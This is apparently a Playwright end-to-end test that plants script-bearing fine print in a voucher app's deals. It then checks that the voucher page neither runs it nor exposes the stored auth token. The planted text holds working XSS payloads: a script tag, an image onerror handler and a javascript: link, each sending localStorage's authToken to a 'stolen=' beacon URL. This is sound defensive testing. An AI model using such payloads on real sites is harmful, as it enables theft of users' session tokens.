/*
 * Plants script-bearing fine print on the demo shopper's voucher deals, opens a voucher through
 * the app and checks that nothing planted takes effect. The deals are read through the backend
 * first, because those copies are what restores the fine print at the end. The planted text lives
 * in the backend's shared data, so the restore must run even when a check fails.
 */
import type { APIRequestContext } from '@playwright/test';

import { demoShopper, openFromMenu, signIn } from './account';
import { expect, scrollTo, tap, test } from './fixtures';

// Playwright lets pages open windows at any time; a shopper's browser allows it only during a tap.
test.use({
  // The other launch options are kept; only the default switch that turns popup blocking off is
  // left out.
  launchOptions: async ({ launchOptions }, provide) =>
    provide({ ...launchOptions, ignoreDefaultArgs: ['--disable-popup-blocking'] }),
});

type VoucherDeal = { deal_id: number; fineprint: string | null };

/** The voucher deals of the demo shopper's purchases, with the fine print each has now. */
async function demoVoucherDeals(request: APIRequestContext, standInUrl: string): Promise<VoucherDeal[]> {
  const login = await (await request.post(`${standInUrl}/v1/login`, { data: demoShopper })).json();
  const purchases = await (
    await request.get(`${standInUrl}/v1/userDealList?page=0`, { headers: { Authorization: login.token } })
  ).json();
  // Purchases are flattened into their items, the first deal of each item is taken, and only deals
  // with product 0 are kept.
  const deals = purchases
    .flatMap((purchase: { purchase_items: { deal_details: VoucherDeal[] }[] }) => purchase.purchase_items)
    .map((item: { deal_details: (VoucherDeal & { product: number })[] }) => item.deal_details[0])
    .filter((deal: VoucherDeal & { product: number }) => deal.product === 0);
  // A deal bought more than once is kept once, keyed by its id: ids 7, 9, 7 give two entries.
  return [...new Map(deals.map((deal: VoucherDeal) => [deal.deal_id, deal])).values()] as VoucherDeal[];
}

/**
 * Used both to plant and to restore; a null fine print is sent as an empty string.
 */
async function setFineprint(request: APIRequestContext, standInUrl: string, deal: VoucherDeal) {
  const answer = await request.post(`${standInUrl}/__faults/fineprint`, {
    data: { deal_id: deal.deal_id, fineprint: deal.fineprint ?? '' },
  });
  expect(answer.ok()).toBe(true);
}

test('a script a merchant put in the fine print neither runs nor reaches the token on the voucher document', async ({
  page,
  request,
  standInUrl,
}) => {
  // Each planted piece would call this address, so its query name marks such a request.
  const beacon = `${standInUrl}/affiliate/impression.php?stolen=`;
  const planted = `<p>Valid on weekdays.</p>
<script>window.__pelstoFaultScript = 1; fetch('${beacon}' + localStorage.getItem('authToken'));</script>
<img src="x" alt="" onerror="new Image().src = '${beacon}' + localStorage.getItem('authToken')">
<a href="javascript:location='${beacon}'+localStorage.getItem('authToken')">Details</a>`;
  const deals = await demoVoucherDeals(request, standInUrl);
  // The spread makes a copy, leaving the original fine print in `deals` for the restore. All the
  // deals are changed because the voucher opened below may belong to whichever of them is listed
  // first.
  for (const deal of deals) await setFineprint(request, standInUrl, { ...deal, fineprint: planted });
  try {
    const sent: string[] = [];
    // Listening on the context, not the page, also catches requests from the voucher window.
    page.context().on('request', (sentRequest) => {
      if (sentRequest.url().includes('stolen=')) sent.push(sentRequest.url());
    });
    await signIn(page, demoShopper);
    // A token must really be stored, or finding none sent would prove nothing.
    expect(await page.evaluate(() => localStorage.getItem('authToken'))).toEqual(expect.any(String));
    await openFromMenu(page, 'My Purchases');
    const view = page.getByRole('link', { name: 'View Voucher' }).first();
    await scrollTo(view);
    const popup = page.waitForEvent('popup');
    await tap(view);
    const documentPage = await popup;
    await documentPage.waitForURL(/\/vouchers\/[a-f0-9]{32}$/);
    await expect(documentPage.getByText('Valid on weekdays.')).toBeVisible();

    // The load event comes after images have loaded or failed, so the broken image's error handler
    // would have had its chance by now.
    await documentPage.waitForLoadState('load');
    // The link's text is still there, but its script address must be gone.
    expect(await documentPage.getByText('Details').getAttribute('href')).toBeNull();
    expect(
      await documentPage.evaluate(() => (window as { __pelstoFaultScript?: number }).__pelstoFaultScript),
    ).toBeUndefined();
    // The page has an origin of its own: even a script that ran could not read the app's storage.
    expect(
      await documentPage.evaluate(() => {
        // Where a document is denied storage, merely touching localStorage throws, so the catch
        // turns that into a comparable value.
        try {
          localStorage.getItem('authToken');
          return 'readable';
        } catch {
          return 'out of reach';
        }
      }),
    ).toBe('out of reach');
    expect(sent).toEqual([]);
  } finally {
    // Runs on success and failure alike, so later tests don't meet the planted text.
    for (const deal of deals) await setFineprint(request, standInUrl, deal);
  }
});
